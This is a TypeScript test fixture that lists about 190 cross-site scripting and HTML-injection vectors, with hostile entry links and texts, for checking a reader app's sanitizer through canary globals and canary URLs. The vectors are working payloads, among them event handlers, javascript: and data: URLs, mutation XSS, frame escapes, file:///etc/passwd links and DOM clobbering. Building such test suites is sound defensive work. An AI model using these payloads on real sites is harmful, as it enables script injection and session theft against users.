// Hostile article HTML, one row per attack. Each row builds its markup from
// its own canary, so a row that gets through is named by what fired:
// `top.__pwned_<id>` set in the app's window, a request to /canary/<id>... on
// the scripted server, or (for DOM clobbering) a global of that name.

/** What a vector may use in its markup. */
export interface Canary {
  /** The global that must stay undefined: `__pwned_<id>`. */
  name: string;
  /** A statement that sets the global from the app's window or any frame of it (no spaces or quotes). */
  js: string;
  /** A URL whose request means the vector worked; add a path to tell its ways apart. */
  url: string;
  /** Harmless files on the scripted server (pictures, media), which may load. */
  asset: string;
  /** A cross-origin page on the scripted server that tries to break out of its frame. */
  frame: string;
  /** The app's own origin, for same-origin tricks. */
  app: string;
  /** An id that marks an element the suite taps once the article is drawn. */
  tap: string;
}

/**
 * One row of the table. The markup is a function rather than a string because the canary carries
 * the row's id, so text can be built only once a canary exists for that row. The id ends up in a
 * global's name and in a URL path, which is why its characters are limited to ones that need no
 * escaping in either. Two rows with one id would report under the same name and could not be told
 * apart. An entry has room for one row with swallows set: after an open <plaintext>, for instance,
 * a second row would be mere text.
 */
export interface HostileVector {
  /** Unique, [a-z0-9_]. */
  id: string;
  /**
   * A label for the way in that a row tries, not for the element it uses. An iframe with a
   * javascript: src is filed under 'url', while an iframe with srcdoc is under 'frame', and
   * svg_img_data_script is under 'svg' although its markup is an img. Choose the family by what
   * would have to fail for the row to work, so that failures with one cause stay together.
   */
  family: Family;
  /**
   * Returns the finished markup and has no side effects, so it can be called again with another
   * canary. Many rows put c.js in an unquoted attribute such as onerror=, where a space or > would
   * cut the statement short and leave a row that cannot fire. entity_in_handler also needs c.js to
   * start with t: it drops the first character and writes &#x74; in its place, which the HTML
   * parser turns back into t. Rows that take no argument, such as overlay_fixed or meta_csp, hold
   * no canary, so neither a global nor a request can show that they got through.
   */
  html: (c: Canary) => string;
  /** The markup swallows whatever follows it (raw text, open comment): it goes last in its entry. */
  swallows?: true;
}

export type Family =
  | 'script'
  | 'handler'
  | 'url'
  | 'obfuscated url'
  | 'svg'
  | 'mathml'
  | 'mutation'
  | 'frame'
  | 'document'
  | 'form'
  | 'plugin'
  | 'css'
  | 'link'
  | 'clobbering'
  | 'element';

/** A page for data: URLs: it can only call out, being of an opaque origin. */
function callOut(c: Canary, way: string): string {
  // Two requests tell apart how far the page got. With way 'data', a request for /data under the
  // canary's URL means that its script ran, while /data-img alone means that the HTML was rendered
  // but scripts were blocked. The fetch needs no readable answer: a plain cross-origin GET is sent
  // even when the page may not read the response, and the request itself is the signal. The text
  // contains double quotes and angle brackets, so a caller has to encode it before placing it in
  // an attribute.
  return `<script>fetch("${c.url}/${way}")</script><img src="${c.url}/${way}-img">`;
}

/**
 * Wraps the callOut page in a data: URL whose body stays percent-encoded text. The way becomes the
 * last part of the requested path, so it has to differ only between pages used in the same row;
 * separate rows already have separate canaries. That is why four rows can share the default
 * 'data', while a_target_blank_opener passes 'opener' and the entry link passes 'entry-link'. The
 * result is used both inside double-quoted attributes and, in ENTRY_LINKS, as a bare URL with no
 * markup around it.
 */
function dataHtml(c: Canary, way = 'data'): string {
  // Encoding the whole page keeps it in one piece at two levels. A raw double quote would end the
  // href or src attribute around it, and a raw # would end the data and begin a fragment. For
  // example, <script>fetch(" becomes %3Cscript%3Efetch(%22, which the browser decodes again when
  // it opens the URL. Single quotes and parentheses are left as they are by encodeURIComponent, so
  // a row that uses this value must put it in double quotes, not single ones.
  return `data:text/html,${encodeURIComponent(callOut(c, way))}`;
}

/**
 * Builds the same page as dataHtml with the body in base64, so no tag name or angle bracket can be
 * read in the attribute. What still gives the link away is its start, data:text/html, and a check
 * that looks for markup in the value would find none. The default way is 'data64' rather than
 * 'data', which keeps the two forms distinct in the request log even if one row were to hold both.
 */
function dataHtmlBase64(c: Canary, way = 'data64'): string {
  // Buffer belongs to Node, so the encoding happens in the test process while the markup is built,
  // not in the page under test. The string is taken as UTF-8 and the output uses letters, digits,
  // +, / and =, none of which can end a quoted attribute or start an entity. As an example, the
  // opening <script>f turns into PHNjcmlwdD5m, three bytes becoming four characters each time.
  return `data:text/html;base64,${Buffer.from(callOut(c, way)).toString('base64')}`;
}

/**
 * Makes a complete SVG document as a data: URL, for rows that link to it, embed it, show it as a
 * picture or refer to it from a use element. Unlike the two HTML helpers it takes no way: its
 * request path is fixed as /svg-image, so a row that used it twice could not tell which copy was
 * loaded. svg_use_data appends #x to the result, which works because # is not a base64 character
 * and so starts a fragment instead of damaging the data.
 */
function dataSvgBase64(c: Canary): string {
  // Three independent triggers: the onload handler, the script element and the outside image. The
  // image matters because a data: document has an opaque origin, where setting a global on the
  // app's top window throws, so the request is what can still report. Shown through img or a video
  // poster, an SVG runs no scripts and loads no outside files, so a row like svg_img_data_script
  // can stay in the article without firing. The xmlns is required: a standalone file is parsed as
  // XML, and without it these would be unknown elements. For the same reason c.js and c.url must
  // not contain < or a bare &.
  const svg = `<svg xmlns="http://www.w3.org/2000/svg" onload="${c.js}"><script>${c.js}</script><image href="${c.url}/svg-image"/></svg>`;
  // The image/svg+xml type is what selects the XML parser and makes the root's onload and script
  // meaningful; under text/html the same bytes would be read as a web page with an inline svg.
  // Base64 is needed because the source is full of spaces and double quotes, which would break the
  // attribute that holds the URL. The result can be recognised in a failure report: <svg x, the
  // first six bytes, always encodes to PHN2ZyB4.
  return `data:image/svg+xml;base64,${Buffer.from(svg).toString('base64')}`;
}

/**
 * Turns positional arguments into a row, so that each vector fits on one line of the table. It has
 * to stand above VECTORS, because the array calls it while the module loads and a const cannot be
 * used before its declaration has run; the html functions are just stored then, not called. The
 * swallows key is added only when the fourth argument is given: v('plaintext', 'mutation', f,
 * true) yields four keys, v('svg_script', 'svg', f) yields three with no swallows at all. The
 * parameter's type is true, so passing false does not compile. Ids are not compared here, so
 * uniqueness is up to whoever adds a row.
 */
const v = (id: string, family: Family, html: (c: Canary) => string, swallows?: true) => ({
  id,
  family,
  html,
  ...(swallows ? { swallows } : {}),
});

// One row per vector: easier to read as a table than wrapped.
// prettier-ignore
export const VECTORS: readonly HostileVector[] = [
  // Script elements.
  v('script_inline', 'script', (c) => `<script>${c.js}</script>`),
  v('script_src', 'script', (c) => `<script src="${c.url}/src"></script>`),
  v('script_upper', 'script', (c) => `<SCRIPT>${c.js}</SCRIPT>`),
  v('script_slash_attr', 'script', (c) => `<script/x>${c.js}</script>`),
  v('script_split', 'script', (c) => `<scr<script>ipt>${c.js}</scr</script>ipt>`),
  v('script_module', 'script', (c) => `<script type="module">${c.js}</script>`),
  v('script_in_p', 'script', (c) => `<p>text<script>${c.js}</script>more</p>`),
  v('script_defer_src', 'script', (c) => `<script defer src="data:text/javascript,${c.js}"></script>`),

  // Event handlers of every kind.
  v('img_onerror', 'handler', (c) => `<img src=x onerror=${c.js}>`),
  v('img_onload', 'handler', (c) => `<img src="${c.asset}/pixel.png" onload=${c.js}>`),
  v('img_onerror_upper', 'handler', (c) => `<IMG SRC=x ONERROR="${c.js}">`),
  v('img_onerror_slashes', 'handler', (c) => `<img/src=x/onerror=${c.js}>`),
  v('img_onerror_tabs', 'handler', (c) => `<img\tsrc=x\nonerror\t=\n"${c.js}">`),
  v('body_onload', 'handler', (c) => `<body onload=${c.js}><p>body</p>`),
  v('svg_onload', 'handler', (c) => `<svg onload=${c.js}></svg>`),
  v('input_autofocus', 'handler', (c) => `<input autofocus onfocus=${c.js}>`),
  v('div_onmouseover', 'handler', (c) => `<div id="${c.tap}" onmouseover=${c.js} onclick=${c.js}>hover me</div>`),
  v('a_onclick', 'handler', (c) => `<a id="${c.tap}" href="#x" onclick=${c.js}>click me</a>`),
  v('pointer_events', 'handler', (c) => `<p id="${c.tap}" onpointerdown=${c.js} onpointerup=${c.js} ontouchstart=${c.js}>touch me</p>`),
  v('details_ontoggle', 'handler', (c) => `<details open ontoggle=${c.js}><summary>s</summary>d</details>`),
  v('marquee_onstart', 'handler', (c) => `<marquee onstart=${c.js}>m</marquee>`),
  v('video_source_onerror', 'handler', (c) => `<video><source src=x onerror=${c.js}></video>`),
  v('audio_onerror', 'handler', (c) => `<audio src=x onerror=${c.js}></audio>`),
  v('animation_start', 'handler', (c) => `<style>@keyframes qf{}</style><div style="animation-name:qf" onanimationstart=${c.js}>a</div>`),
  v('focusin_tabindex', 'handler', (c) => `<div tabindex=1 autofocus onfocusin=${c.js}>f</div>`),
  v('scroll_handler', 'handler', (c) => `<div style="overflow:auto;height:10px" onscroll=${c.js}><br><br><br><br></div>`),
  v('body_onpageshow', 'handler', (c) => `<body onpageshow=${c.js} onhashchange=${c.js} onresize=${c.js}>`),
  v('handler_in_attribute', 'handler', (c) => `<p title="<img src=x onerror=${c.js}>">t</p>`),
  v('img_alt_markup', 'handler', (c) => `<img src="${c.asset}/pixel.png" alt="<img src=x onerror=${c.js}>">`),
  v('unknown_element_handler', 'handler', (c) => `<x-card onclick=${c.js} id="${c.tap}">custom</x-card>`),
  v('entity_in_handler', 'handler', (c) => `<img src=x onerror="&#x74;${c.js.slice(1)}">`),

  // javascript:, vbscript: and data: in every URL-bearing attribute.
  v('a_href_js', 'url', (c) => `<a id="${c.tap}" href="javascript:${c.js}">js link</a>`),
  v('a_href_vbscript', 'url', (c) => `<a id="${c.tap}" href="vbscript:msgbox(1)">vb link</a>`),
  v('a_href_data_html', 'url', (c) => `<a id="${c.tap}" href="${dataHtml(c)}">data link</a>`),
  v('a_href_data_html64', 'url', (c) => `<a id="${c.tap}" href="${dataHtmlBase64(c)}">data64 link</a>`),
  v('a_href_data_svg', 'url', (c) => `<a id="${c.tap}" href="${dataSvgBase64(c)}">svg link</a>`),
  v('a_href_file', 'url', (c) => `<a id="${c.tap}" href="file:///etc/passwd">file link</a>`),
  v('a_href_intent', 'url', (c) => `<a id="${c.tap}" href="intent://x#Intent;scheme=http;end">intent</a>`),
  v('a_href_blob', 'url', (c) => `<a id="${c.tap}" href="blob:${c.app}/00000000-0000-0000-0000-000000000000">blob</a>`),
  v('img_src_js', 'url', (c) => `<img src="javascript:${c.js}">`),
  v('img_src_data_html', 'url', (c) => `<img src="${dataHtml(c)}">`),
  v('img_srcset_js', 'url', (c) => `<img src="${c.asset}/pixel.png" srcset="javascript:${c.js} 1x, ${c.url}/srcset 2x">`),
  v('img_lowsrc_dynsrc', 'url', (c) => `<img lowsrc="javascript:${c.js}" dynsrc="javascript:${c.js}" longdesc="javascript:${c.js}">`),
  v('iframe_src_js', 'url', (c) => `<iframe src="javascript:${c.js}"></iframe>`),
  v('iframe_src_data', 'url', (c) => `<iframe src="${dataHtml(c)}"></iframe>`),
  v('video_poster_js', 'url', (c) => `<video poster="javascript:${c.js}" src="javascript:${c.js}"></video>`),
  v('video_poster_data', 'url', (c) => `<video poster="${dataSvgBase64(c)}"></video>`),
  v('audio_src_data', 'url', (c) => `<audio src="data:audio/wav;base64,UklGRg==" controls onerror=${c.js}></audio>`),
  v('source_src_js', 'url', (c) => `<video><source src="javascript:${c.js}"><track src="javascript:${c.js}"></video>`),
  v('source_srcset_js', 'url', (c) => `<picture><source srcset="javascript:${c.js}"><img src="${c.asset}/pixel.png"></picture>`),
  v('form_action_js', 'url', (c) => `<form action="javascript:${c.js}"><button id="${c.tap}">go</button></form>`),
  v('button_formaction_js', 'url', (c) => `<form><button id="${c.tap}" formaction="javascript:${c.js}">go</button></form>`),
  v('input_formaction_js', 'url', (c) => `<form><input id="${c.tap}" type=submit formaction="javascript:${c.js}"></form>`),
  v('object_data_js', 'url', (c) => `<object data="javascript:${c.js}"></object>`),
  v('embed_src_js', 'url', (c) => `<embed src="javascript:${c.js}">`),
  v('table_background_js', 'url', (c) => `<table background="javascript:${c.js}"><tr><td background="${c.url}/background">t</td></tr></table>`),
  v('blockquote_cite_js', 'url', (c) => `<blockquote cite="javascript:${c.js}">q</blockquote><q cite="vbscript:x">q</q>`),
  v('area_href_js', 'url', (c) => `<map name=m><area id="${c.tap}" shape=rect coords=0,0,50,50 href="javascript:${c.js}"></map>`),
  v('img_usemap', 'url', (c) => `<img src="${c.asset}/pixel.png" usemap="#m2"><map name=m2><area href="javascript:${c.js}" coords=0,0,9,9></map>`),

  // The same schemes, disguised.
  v('tab_in_scheme', 'obfuscated url', (c) => `<a id="${c.tap}" href="jav&#x09;ascript:${c.js}">tab</a>`),
  v('newline_in_scheme', 'obfuscated url', (c) => `<a id="${c.tap}" href="java&#x0A;script:${c.js}">newline</a>`),
  v('cr_in_scheme', 'obfuscated url', (c) => `<a id="${c.tap}" href="java&#x0D;script:${c.js}">cr</a>`),
  v('mixed_case_scheme', 'obfuscated url', (c) => `<a id="${c.tap}" href="JaVaScRiPt:${c.js}">case</a>`),
  v('leading_spaces', 'obfuscated url', (c) => `<a id="${c.tap}" href="    javascript:${c.js}">spaces</a>`),
  v('leading_controls', 'obfuscated url', (c) => `<a id="${c.tap}" href="&#x01;&#x02;&#x1F; javascript:${c.js}">controls</a>`),
  v('entity_scheme', 'obfuscated url', (c) => `<a id="${c.tap}" href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;${c.js}">entities</a>`),
  v('hex_entity_scheme', 'obfuscated url', (c) => `<a id="${c.tap}" href="&#x6A;&#x61;&#x76;&#x61;&#x73;&#x63;&#x72;&#x69;&#x70;&#x74;&#x3A;${c.js}">hex</a>`),
  v('padded_entities', 'obfuscated url', (c) => `<a id="${c.tap}" href="&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058${c.js}">padded</a>`),
  v('named_colon', 'obfuscated url', (c) => `<a id="${c.tap}" href="javascript&colon;${c.js}">colon</a>`),
  v('nbsp_prefix', 'obfuscated url', (c) => `<a id="${c.tap}" href="&nbsp;javascript:${c.js}">nbsp</a>`),
  v('unicode_spaces', 'obfuscated url', (c) => `<a id="${c.tap}" href="&#x2028;&#x3000;&#xFEFF;javascript:${c.js}">unicode</a>`),
  v('null_in_scheme', 'obfuscated url', (c) => `<a id="${c.tap}" href="java&#0;script:${c.js}">null</a>`),
  v('unquoted_backtick', 'obfuscated url', (c) => `<a id="${c.tap}" href=\`javascript:${c.js}\`>backtick</a>`),
  v('data_upper', 'obfuscated url', (c) => `<iframe src="DaTa:text/html,${encodeURIComponent(callOut(c, 'upper'))}"></iframe>`),
  v('img_src_obfuscated', 'obfuscated url', (c) => `<img src=" &#x09;jAvAsCrIpT&colon;${c.js}">`),

  // SVG: scripts, handlers, links, animation of href, foreignObject.
  v('svg_script', 'svg', (c) => `<svg><script>${c.js}</script></svg>`),
  v('svg_script_href', 'svg', (c) => `<svg><script href="${c.url}/svg-script"></script></svg>`),
  v('svg_a_xlink', 'svg', (c) => `<svg><a id="${c.tap}" xlink:href="javascript:${c.js}"><text x=10 y=20>svg link</text></a></svg>`),
  v('svg_a_href', 'svg', (c) => `<svg width=100 height=30><a href="javascript:${c.js}"><rect width=100 height=30 /></a></svg>`),
  v('svg_animate_href', 'svg', (c) => `<svg><a><animate attributeName=href values="javascript:${c.js}" /><text x=0 y=20>anim</text></a></svg>`),
  v('svg_set_href', 'svg', (c) => `<svg><a><set attributeName=href to="javascript:${c.js}" /><text x=0 y=20>set</text></a></svg>`),
  v('svg_set_handler', 'svg', (c) => `<svg><rect width=10 height=10><set attributeName=onmouseover to=${c.js} /></rect></svg>`),
  v('svg_animate_onbegin', 'svg', (c) => `<svg><animate onbegin=${c.js} attributeName=x dur=1s></animate></svg>`),
  v('svg_foreignobject', 'svg', (c) => `<svg><foreignObject><img src=x onerror=${c.js}><iframe src="javascript:${c.js}"></iframe></foreignObject></svg>`),
  v('svg_image_onerror', 'svg', (c) => `<svg><image href=x onerror=${c.js} /></svg>`),
  v('svg_use_data', 'svg', (c) => `<svg><use href="${dataSvgBase64(c)}#x" /></svg>`),
  v('svg_style_import', 'svg', (c) => `<svg><style>@import url("${c.url}/svg-style");</style><circle r=5 /></svg>`),
  v('svg_title_html', 'svg', (c) => `<svg><title><img src=x onerror=${c.js}></title></svg>`),
  v('svg_desc_html', 'svg', (c) => `<svg><desc><img src=x onerror=${c.js}></desc></svg>`),
  v('svg_nested_svg', 'svg', (c) => `<svg><svg onload=${c.js}><circle r=3 /></svg></svg>`),
  v('svg_handler_element', 'svg', (c) => `<svg><handler xmlns:ev="http://www.w3.org/2001/xml-events" ev:event="load">${c.js}</handler></svg>`),
  v('svg_img_data_script', 'svg', (c) => `<img src="${dataSvgBase64(c)}">`),

  // MathML.
  v('math_href', 'mathml', (c) => `<math href="javascript:${c.js}" id="${c.tap}"><mi>x</mi></math>`),
  v('math_xlink', 'mathml', (c) => `<math><mi xlink:href="javascript:${c.js}">y</mi></math>`),
  v('math_maction', 'mathml', (c) => `<math><maction actiontype="statusline#http://x" xlink:href="javascript:${c.js}"><mtext>m</mtext></maction></math>`),
  v('math_mtext_img', 'mathml', (c) => `<math><mtext><img src=x onerror=${c.js}></mtext></math>`),
  v('math_annotation_html', 'mathml', (c) => `<math><annotation-xml encoding="text/html"><img src=x onerror=${c.js}></annotation-xml></math>`),
  v('math_style_img', 'mathml', (c) => `<math><style><img src=x onerror=${c.js}></style></math>`),

  // Mutation XSS: markup that means one thing parsed and another re-parsed.
  v('noscript_title', 'mutation', (c) => `<noscript><p title="</noscript><img src=x onerror=${c.js}>"></noscript>`),
  v('style_img', 'mutation', (c) => `<style><img src=x onerror=${c.js}></style>`),
  v('title_img', 'mutation', (c) => `<title><img src=x onerror=${c.js}></title>`),
  v('textarea_img', 'mutation', (c) => `<textarea><img src=x onerror=${c.js}></textarea>`),
  v('xmp_img', 'mutation', (c) => `<xmp><img src=x onerror=${c.js}></xmp>`),
  v('iframe_text_img', 'mutation', (c) => `<iframe><img src=x onerror=${c.js}></iframe>`),
  v('noembed_img', 'mutation', (c) => `<noembed><img src=x onerror=${c.js}></noembed>`),
  v('noframes_img', 'mutation', (c) => `<noframes><img src=x onerror=${c.js}></noframes>`),
  v('comment_breakout', 'mutation', (c) => `<!--><img src=x onerror=${c.js}>-->`),
  v('comment_bang', 'mutation', (c) => `<!--!><img src=x onerror=${c.js}>-->`),
  v('cdata_html', 'mutation', (c) => `<![CDATA[><img src=x onerror=${c.js}>]]>`),
  v('cdata_svg', 'mutation', (c) => `<svg><![CDATA[><img src=x onerror=${c.js}>]]></svg>`),
  v('svg_p_style', 'mutation', (c) => `<svg></p><style><a id="</style><img src=1 onerror=${c.js}>">`),
  v('svg_p_breakout', 'mutation', (c) => `<svg><p><style><img src=x onerror=${c.js}></style></p></svg>`),
  v('attr_comment_close', 'mutation', (c) => `<a title="--><img src=x onerror=${c.js}>">a</a>`),
  v('attr_cdata_close', 'mutation', (c) => `<svg><a title="]]><img src=x onerror=${c.js}>"></a></svg>`),
  v('attr_style_close', 'mutation', (c) => `<div title="</style><img src=x onerror=${c.js}>">d</div>`),
  v('select_template', 'mutation', (c) => `<select><template><style><img src=x onerror=${c.js}></style></template></select>`),
  v('table_foster', 'mutation', (c) => `<table><img src=x onerror=${c.js}><tr><td>cell</td></tr></table>`),
  v('math_mglyph_style', 'mutation', (c) => `<math><mtext><table><mglyph><style><img src=x onerror=${c.js}>`, true),
  v('form_math_mglyph', 'mutation', (c) => `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${c.js}>`, true),
  v('unclosed_comment', 'mutation', (c) => `<!-- <img src=x onerror=${c.js}>`, true),
  v('plaintext', 'mutation', (c) => `<plaintext><img src=x onerror=${c.js}>`, true),
  v('unclosed_textarea', 'mutation', (c) => `<textarea><img src=x onerror=${c.js}>`, true),

  // Frames.
  v('iframe_srcdoc', 'frame', (c) => `<iframe srcdoc="<script>${c.js}</script><img src=x onerror=${c.js}>"></iframe>`),
  v('iframe_srcdoc_entities', 'frame', (c) => `<iframe srcdoc="&lt;script&gt;${c.js}&lt;/script&gt;"></iframe>`),
  v('iframe_same_origin', 'frame', (c) => `<iframe src="${c.app}/"></iframe>`),
  v('iframe_relative', 'frame', () => `<iframe src="/entry"></iframe>`),
  v('iframe_about_blank', 'frame', (c) => `<iframe src="about:blank" onload=${c.js}></iframe>`),
  v('iframe_escape', 'frame', (c) => `<iframe src="${c.frame}" sandbox="allow-scripts allow-same-origin allow-top-navigation allow-popups allow-modals allow-forms" allow="camera;microphone" name="${c.name}" width=300 height=150></iframe>`),
  v('iframe_named_top', 'frame', (c) => `<iframe src="${c.frame}" name="top"></iframe><a href="${c.url}/named" target="top">into frame</a>`),
  v('frameset', 'frame', (c) => `<frameset><frame src="javascript:${c.js}"></frameset>`),
  v('portal', 'frame', (c) => `<portal src="${c.url}/portal"></portal>`),
  v('fencedframe', 'frame', (c) => `<fencedframe src="${c.url}/fenced"></fencedframe>`),

  // Elements that act on the whole document.
  v('meta_refresh', 'document', (c) => `<meta http-equiv="refresh" content="0;url=${c.url}/refresh">`),
  v('meta_refresh_js', 'document', (c) => `<meta http-equiv="refresh" content="0;url=javascript:${c.js}">`),
  v('meta_csp', 'document', () => `<meta http-equiv="Content-Security-Policy" content="default-src *; script-src * 'unsafe-inline'">`),
  v('meta_cookie', 'document', () => `<meta http-equiv="Set-Cookie" content="qfpwn=1">`),
  v('base_href', 'document', (c) => `<base href="${c.url}/base/"><a id="${c.tap}" href="relative">rel</a><img src="pixel.png">`),
  v('base_js', 'document', (c) => `<base href="javascript:${c.js}//">`),
  v('link_stylesheet', 'document', (c) => `<link rel="stylesheet" href="${c.url}/stylesheet">`),
  v('link_import', 'document', (c) => `<link rel="import" href="${c.url}/import">`),
  v('link_preload', 'document', (c) => `<link rel="preload" as="image" href="${c.url}/preload"><link rel="prefetch" href="${c.url}/prefetch">`),
  v('link_icon', 'document', (c) => `<link rel="icon" href="${c.url}/icon"><link rel="manifest" href="${c.url}/manifest">`),
  v('html_manifest', 'document', (c) => `<html manifest="${c.url}/appcache"><head><title>t</title></head></html>`),

  // Forms.
  v('form_autofocus_submit', 'form', (c) => `<form action="${c.url}/form" method=post><input name=q value=1 autofocus><button id="${c.tap}">send</button></form>`),
  v('input_image_onerror', 'form', (c) => `<input type=image src=x onerror=${c.js}>`),
  v('isindex', 'form', (c) => `<isindex type=image src=1 onerror=${c.js} action="javascript:${c.js}">`),
  v('select_autofocus', 'form', (c) => `<select autofocus onfocus=${c.js}><option>o</option></select>`),
  v('textarea_onfocus', 'form', (c) => `<textarea autofocus onfocus=${c.js}>t</textarea>`),
  v('keygen', 'form', (c) => `<keygen autofocus onfocus=${c.js}>`),
  v('button_popover', 'form', (c) => `<button id="${c.tap}" popovertarget=p>open</button><div popover id=p style="inset:0">cover</div>`),

  // Plugins.
  v('object_data_html', 'plugin', (c) => `<object data="${dataHtml(c)}" type="text/html"></object>`),
  v('object_remote', 'plugin', (c) => `<object data="${c.url}/object" type="application/x-shockwave-flash"><param name=movie value="${c.url}/param"></object>`),
  v('embed_svg', 'plugin', (c) => `<embed src="${dataSvgBase64(c)}" type="image/svg+xml">`),
  v('embed_remote', 'plugin', (c) => `<embed src="${c.url}/embed">`),
  v('applet', 'plugin', (c) => `<applet code="Pwn.class" codebase="${c.url}/applet"></applet>`),

  // CSS: loads, expressions, overlays over the app's controls, the app's own classes.
  v('style_import', 'css', (c) => `<style>@import "${c.url}/import";</style>`),
  v('style_background', 'css', (c) => `<style>body{background:url("${c.url}/style-bg")}</style>`),
  v('style_attr_url', 'css', (c) => `<div style="background-image:url('${c.url}/attr-bg')">bg</div>`),
  v('style_expression', 'css', (c) => `<div style="width:expression(${c.js})">expr</div>`),
  v('style_binding', 'css', (c) => `<div style="-moz-binding:url('${c.url}/binding');behavior:url('${c.url}/htc')">b</div>`),
  v('overlay_fixed', 'css', () => `<div style="position:fixed;inset:0;z-index:99999;background:red">overlay</div>`),
  v('overlay_absolute', 'css', () => `<a href="#" style="position:absolute;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;display:block">full</a>`),
  v('overlay_image', 'css', (c) => `<img src="${c.asset}/pixel.png" style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999">`),
  v('overlay_style_element', 'css', () => `<style>*{pointer-events:none!important}ion-back-button,ion-toolbar{display:none!important}</style>`),
  v('app_classes', 'css', () => `<div class="qf-pwn ion-page ion-page-invisible">borrowed</div><span class="qf-pwn menu-content-open">classes</span>`),
  v('font_face', 'css', (c) => `<style>@font-face{font-family:q;src:url("${c.url}/font")}</style>`),

  // Links that reach for the opener or the top window.
  v('a_target_top', 'link', (c) => `<a id="${c.tap}" href="javascript:${c.js}" target="_top">top</a>`),
  v('a_target_blank_opener', 'link', (c) => `<a id="${c.tap}" href="${dataHtml(c, 'opener')}" target="_blank" rel="opener">opener</a>`),
  v('a_ping', 'link', (c) => `<a id="${c.tap}" href="#nowhere" ping="${c.url}/ping">ping</a>`),
  v('a_download_js', 'link', (c) => `<a id="${c.tap}" href="javascript:${c.js}" download="x.pdf">download</a>`),
  v('a_relative_scheme', 'link', (c) => `<a id="${c.tap}" href="web+pwn:${c.js}">custom scheme</a>`),
  v('a_sms', 'link', (c) => `<a id="${c.tap}" href="sms:+123?body=${c.name}">sms</a>`),

  // DOM clobbering: a global of the canary's name appears if ids and names are not prefixed.
  v('clobber_img_name', 'clobbering', (c) => `<img name="${c.name}" src="${c.asset}/pixel.png">`),
  v('clobber_form_id', 'clobbering', (c) => `<form id="${c.name}"><input name=action></form>`),
  v('clobber_a_id', 'clobbering', (c) => `<a id="${c.name}" href="${c.asset}/page">anchor</a>`),
  v('clobber_embed_name', 'clobbering', (c) => `<embed name="${c.name}"><object name="${c.name}"></object>`),
  v('clobber_div_id', 'clobbering', (c) => `<div id="${c.name}">div</div>`),
  v('clobber_document', 'clobbering', (c) => `<img name="getElementById"><img name="cookie"><form name="${c.name}"></form>`),
  v('clobber_location', 'clobbering', () => `<a id="location" href="javascript:alert(1)">loc</a><a id="defaultView">dv</a>`),

  // Other elements that should not survive.
  v('template', 'element', (c) => `<template><img src=x onerror=${c.js}></template>`),
  v('template_shadow', 'element', (c) => `<div><template shadowrootmode="open"><img src=x onerror=${c.js}></template></div>`),
  v('dialog_open', 'element', () => `<dialog open style="position:fixed;inset:0">modal</dialog>`),
  v('slot_shadow', 'element', (c) => `<slot name=x onclick=${c.js}>slot</slot>`),
  v('video_autoplay', 'element', (c) => `<video autoplay src="${c.asset}/clip.mp4" onplay=${c.js} onloadstart=${c.js}></video>`),
  v('img_data_allowed', 'element', (c) => `<img src="data:image/png;base64,iVBORw0KGgo=" onerror=${c.js}>`),
  v('contenteditable', 'element', (c) => `<div contenteditable id="${c.tap}" onfocus=${c.js}>edit</div>`),
];

/**
 * Entry links the server hands over as they are: the reader's open-in-browser
 * and comments buttons must refuse every one of them.
 */
export const ENTRY_LINKS: readonly { id: string; url: (c: Canary) => string }[] = [
  { id: 'link_js', url: (c) => `javascript:${c.js}` },
  { id: 'link_js_disguised', url: (c) => ` JaVa\tScRiPt:${c.js}` },
  { id: 'link_data_html', url: (c) => dataHtml(c, 'entry-link') },
  { id: 'link_vbscript', url: () => 'vbscript:msgbox(1)' },
  { id: 'link_file', url: () => 'file:///etc/passwd' },
  {
    id: 'link_intent',
    // An Android intent link with two things to refuse. The scheme field asks for the target to be
    // opened as javascript:, where a_href_intent in the table asks for http, and
    // S.browser_fallback_url names a page that Chrome on Android may open when no app takes the
    // intent. That fallback is the canary's URL, so following it leaves a request on the scripted
    // server. The fields are separated by semicolons and c.url is inserted unencoded, so a
    // semicolon in it would cut the fallback short.
    url: (c) => `intent://x#Intent;scheme=javascript;S.browser_fallback_url=${c.url};end`,
  },
  { id: 'link_markup', url: (c) => `<img src=x onerror=${c.js}>` },
  { id: 'link_blob', url: (c) => `blob:${c.app}/00000000-0000-0000-0000-000000000000` },
];

/** Entry texts the app shows as text (title, author, feed title): markup in them must stay text. */
export const ENTRY_TEXTS: readonly { id: string; text: (c: Canary) => string }[] = [
  { id: 'text_img', text: (c) => `<img src=x onerror=${c.js}>` },
  { id: 'text_svg', text: (c) => `<svg onload=${c.js}>` },
  { id: 'text_script', text: (c) => `<script>${c.js}</script>` },
];
